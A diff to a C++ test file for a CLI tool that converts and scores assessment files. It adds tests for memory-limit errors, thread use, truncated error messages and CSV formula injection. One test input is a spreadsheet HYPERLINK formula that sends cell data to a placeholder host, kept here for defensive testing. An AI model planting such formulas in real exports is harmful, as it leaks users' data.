@@ -140,7 +140,9 @@ TEST_F(Cli, UnderAMemoryLimitTheResultIsTheOneOfOneCore)
         EXPECT_EQ(all.code, one.code) << limit / mb << " MB";
         EXPECT_EQ(all.err, one.err) << limit / mb << " MB";
         EXPECT_EQ(all.out, one.out) << limit / mb << " MB";
-        EXPECT_TRUE(one.code == 0 || (one.code == 1 && one.err == "Error reading the file\n"))
+        EXPECT_TRUE(one.code == 0 ||
+                    (one.code == 1 && one.err == "Error reading the file " + path +
+                                                     ": Not enough memory to read it\n"))
             << limit / mb << " MB: " << one.code << " " << one.err;
         failed = failed || one.code == 1;
         loaded = loaded || one.code == 0;
@@ -159,6 +161,21 @@ TEST_F(Cli, InfoSummarisesTheAssessment)
     EXPECT_NE(r.out.find("Options:     3\n"), std::string::npos);
     EXPECT_NE(r.out.find("Components:  27\n"), std::string::npos);
     EXPECT_NE(r.out.find("Scored:      yes\n"), std::string::npos);
+}
+
+TEST_F(Cli, InfoOfAnAssessmentWithoutOptionsStartsNoThreads)
+{
+    // As a new assessment is saved before its first option.
+    const std::string path = (dir / "new.orn").string();
+    bool error = true;
+    TEIA().SaveToFile(path, error);
+    ASSERT_FALSE(error);
+    const Result r = Exec({"info", path});
+    ASSERT_EQ(r.code, 0) << r.err;
+    EXPECT_NE(r.out.find("Options:     0\nComponents:  0\nScored:      yes\n"), std::string::npos)
+        << r.out;
+    // Every thread started and joined is a switch or more; a run on its own takes a few.
+    EXPECT_LT(r.switches, 1000);
 }
 
 TEST_F(Cli, InfoCountsEveryOptionOfALargeFile)
@@ -407,8 +424,11 @@ TEST_F(Cli, ScoresFromCsvGiveTheSameScores)
     }
     const std::vector<std::string> texts = {
         all.substr(0, 150), all.substr(150), "\"", "a,b;c", "line\r\nbreak\n\r", " lead", "", std::string(150, ';'),
-        "\xEF\xBB\xBF" "bom", "\x81\x8D\x8F\x90\x9D"};
-    const std::vector<std::string> codes = {"PC1", "PC1", "PC01", "ZZ", "ZZ", "\"P,\r\n;", "", "12345678", "PCx"};
+        "\xEF\xBB\xBF" "bom", "\x81\x8D\x8F\x90\x9D",
+        // What a spreadsheet would run as a formula, and apostrophes before it or not.
+        "=HYPERLINK(\"http://x/\"&A1,\"click\")", "+1", "-1", "@SUM(A1)", "\tx", "\rx",
+        "'=1", "''-2", "'plain", "'"};
+    const std::vector<std::string> codes = {"PC1", "PC1", "PC01", "ZZ", "ZZ", "\"P,\r\n;", "", "12345678", "PCx", "-1", "=1"};
     for (int o = 0; o < 3; ++o) {
         auto* option = new TOption;
         option->Code = o == 2 ? "OP1" : codes[static_cast<std::size_t>(o) + 5];
@@ -504,5 +524,36 @@ TEST_F(Cli, OutputThatCannotBeWrittenIsAFailure)
         EXPECT_EQ(r.code, 1) << args[0];
         EXPECT_NE(r.err.find("cannot write to standard output"), std::string::npos)
             << args[0] << ": " << r.err;
+    }
+}
+
+TEST_F(Cli, AHugeValueIsCutInTheMessageThatRepeatsIt)
+{
+    const std::string digits(10'000'000, '9');
+    const std::string forty(40, '9');
+    const std::string head = R"({"format": "orna-json", "version": 1, )";
+    const std::string csvHead = "option_code,option_title,component_code,component_title,type,"
+                                "A1,A2,B1,B2,B3\r\n";
+    struct Case {
+        const char* command;
+        std::string input;
+        std::string message; // after the input's name
+    };
+    const std::vector<Case> cases = {
+        {"from-json", head + R"("code": )" + digits + "}",
+         "line 1, column 47: number " + forty + "... out of range"},
+        {"from-json", head + R"("options": [{"components": [{"type": ")" + digits + R"("}]}]})",
+         "options[0].components[0].type: unknown type \"" + forty + "...\" (PC, BE, SC or EO)"},
+        {"from-csv", csvHead + "O,T,C,T," + digits + ",1,1,1,1,1\r\n",
+         "row 2, column type: unknown type \"" + forty + "...\" (PC, BE, SC or EO)"},
+        {"from-csv", csvHead + "O,T,C,T,PC," + digits + ",1,1,1,1\r\n",
+         "row 2, column A1: " + forty + "... is out of range 0 to 4"},
+    };
+    for (const Case& c : cases) {
+        const std::string in = Write(std::string("huge.") + (c.command[5] == 'j' ? "json" : "csv"),
+                                     c.input);
+        const Result r = Exec({c.command, in, "-o", (dir / "out.orn").string()});
+        EXPECT_EQ(r.code, 1);
+        EXPECT_EQ(r.err, in + ": " + c.message + "\n");
     }
 }
